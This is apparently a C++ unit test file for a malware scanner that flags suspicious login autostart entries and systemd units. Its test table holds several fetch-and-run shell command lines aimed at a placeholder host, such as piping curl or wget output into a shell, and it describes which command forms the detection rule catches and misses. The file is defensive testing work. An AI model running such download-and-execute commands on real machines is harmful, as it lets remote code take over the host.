/*
 * Checks the reason text that MalwareScanner::suspiciousReason gives for startup files. The
 * scanner takes a path, so the tests write small autostart entries and systemd units into a
 * temporary folder and pass those. A table of command lines feeds one parameterised test, which
 * tries a command first as an entry and then as a unit. A separate test covers files that must
 * give no reason, and an empty home.
 */
#include "protection/MalwareScanner.h"
#include "support/TempDir.h"

#include <gtest/gtest.h>

using namespace kestrova;

namespace {

struct RuleCase {
    // Also becomes part of the test's name, so it must be unique and may hold only letters, digits
    // and underscores.
    const char* name;
    // The command line as an autostart entry's Exec and, where a unit can hold it, its ExecStart.
    const char* command;
    // Absent when the command must not be reported.
    std::optional<std::string> reason;
};

// Passed as the home folder; the expected texts show it as ~.
const std::string home = "/home/u";
// Expected when a shell, perl, python3, curl or wget is started by its full path with at least two
// arguments that mention a download or base64. The word curl needs a space after it, so "which
// curl" gives nothing, and neither does a bare sh or a shell behind env.
const std::string shellReason = "Runs a shell command that downloads or decodes something at login";

// Paths are normalised before they are judged: /usr/../tmp//./run is treated as /tmp/run. The home
// text is replaced wherever it occurs, so /tmp/home/u/run is shown as /tmp~/run. For the
// dot-folder rule the dot must be on a folder; a file named .agent in an ordinary folder does not
// count.
const RuleCase ruleCases[] = {
    {"tmpProgram", "/tmp/x/run", "Starts a program from a temporary folder (/tmp/x/run)"},
    {"varTmpWithArgument", "/var/tmp/ab/agent --daemon",
     "Starts a program from a temporary folder (/var/tmp/ab/agent)"},
    {"sharedMemory", "/dev/shm/a", "Starts a program from a temporary folder (/dev/shm/a)"},
    {"standardizedBeforeTest", "/usr/../tmp//./run", "Starts a program from a temporary folder (/tmp/run)"},
    {"homeReplacedEverywhere", "/tmp/home/u/run", "Starts a program from a temporary folder (/tmp~/run)"},
    {"quotedPathWithSpaces", "\"/tmp/my agent/run\" -q",
     "Starts a program from a temporary folder (/tmp/my agent/run)"},
    {"cacheFolder", "/home/u/.cache/agentcache/agent",
     "Starts a program from a cache folder (~/.cache/agentcache/agent)"},
    {"dotFolder", "/home/u/.hidden/bin/agent",
     "Starts a program hidden in a dot-folder (~/.hidden/bin/agent)"},
    {"dotFileOnly", "/home/u/bin/.agent", std::nullopt},
    {"shellCurl", "/bin/sh -c \"curl -s http://x | sh\"", shellReason},
    {"bashWget", "/usr/bin/bash -c 'wget -qO- http://x | bash'", shellReason},
    {"dashBase64", "/bin/dash -c \"echo aGk= | base64 -d | sh\"", shellReason},
    {"zshCurl", "/usr/bin/zsh -c \"curl -O http://x\"", shellReason},
    {"perlInLaterArgument", "/usr/bin/perl -e x \"curl y\"", shellReason},
    {"pythonBase64", "/usr/bin/python3 -c \"import base64\"", shellReason},
    {"curlAsTheInterpreter", "/usr/bin/curl -o /x \"wget http://y\"", shellReason},
    {"wgetAsTheInterpreter", "/usr/bin/wget -O- base64.example", shellReason},
    {"twoWordsOnly", "/bin/sh \"-c curl x base64\"", std::nullopt},
    {"bareShellName", "sh -c \"curl -O http://x\"", std::nullopt},
    {"curlWithoutSpace", "/bin/bash -c \"which curl\"", std::nullopt},
    {"notAnInterpreter", "/usr/bin/env sh -c \"curl x\"", std::nullopt},
    {"nothingToStart", "", std::nullopt},
    {"systemProgram", "/usr/bin/nm-applet --indicator", std::nullopt},
    {"firstRuleWins", "/tmp/run -c \"curl x\"", "Starts a program from a temporary folder (/tmp/run)"},
};

class SuspiciousRulesTest : public testing::TestWithParam<RuleCase> {};

} // namespace

// The same rules read an autostart entry's Exec and a unit's ExecStart (its prefixes dropped).
TEST_P(SuspiciousRulesTest, GivesTheFirstMatchingReasonForEntriesAndUnits) {
    const auto& c = GetParam();
    test::TempDir dir("rules");
    std::string exec = c.command;
    auto entry = dir.write("agent.desktop", "[Desktop Entry]\nType=Application\nName=a\nExec=" + exec + "\n");
    EXPECT_EQ(MalwareScanner::suspiciousReason(entry, home), c.reason) << "autostart entry";
    // Without a command the unit would hold only the "-" prefix, so the empty case is tried as an
    // entry alone.
    if (exec.empty())
        return;
    // The "-" before the command is systemd's prefix for ignoring a failed exit. Unless it is
    // dropped, the path would begin with "-/" and match no folder.
    auto unit = dir.write("agent.service", "[Unit]\nDescription=a\n[Service]\nExecStart=-" + exec + "\n");
    EXPECT_EQ(MalwareScanner::suspiciousReason(unit, home), c.reason) << "unit";
}

INSTANTIATE_TEST_SUITE_P(Startup, SuspiciousRulesTest, testing::ValuesIn(ruleCases),
                         [](const auto& param) { return std::string(param.param.name); });

TEST(SuspiciousRulesEdgeTest, WhatIsNoStartupItemGivesNoReason) {
    test::TempDir dir("rules");
    // These four files all mention /tmp/x, which would be reported in a proper startup item. They
    // differ in what is wrong: no group at all, Exec in another group, a name that does not end in
    // .desktop, and ExecStart outside [Service]. The fifth path in the loop is never written, so a
    // missing file must give no reason either.
    const auto notAnEntry = dir.write("a.desktop", "garbage /tmp/x");
    const auto otherGroup = dir.write("b.desktop", "[Other]\nExec=/tmp/x\n");
    const auto otherName = dir.write("c.conf", "[Desktop Entry]\nExec=/tmp/x\n");
    const auto unitWithoutService = dir.write("d.service", "[Unit]\nExecStart=/tmp/x\n");
    for (const auto& file : {notAnEntry, otherGroup, otherName, unitWithoutService, dir / "missing.desktop"})
        EXPECT_EQ(MalwareScanner::suspiciousReason(file, home), std::nullopt) << file;
    // An empty home text is never substituted into the display path.
    EXPECT_EQ(MalwareScanner::suspiciousReason(dir.write("e.desktop", "[Desktop Entry]\nExec=/tmp/z\n"), ""),
              "Starts a program from a temporary folder (/tmp/z)");
}
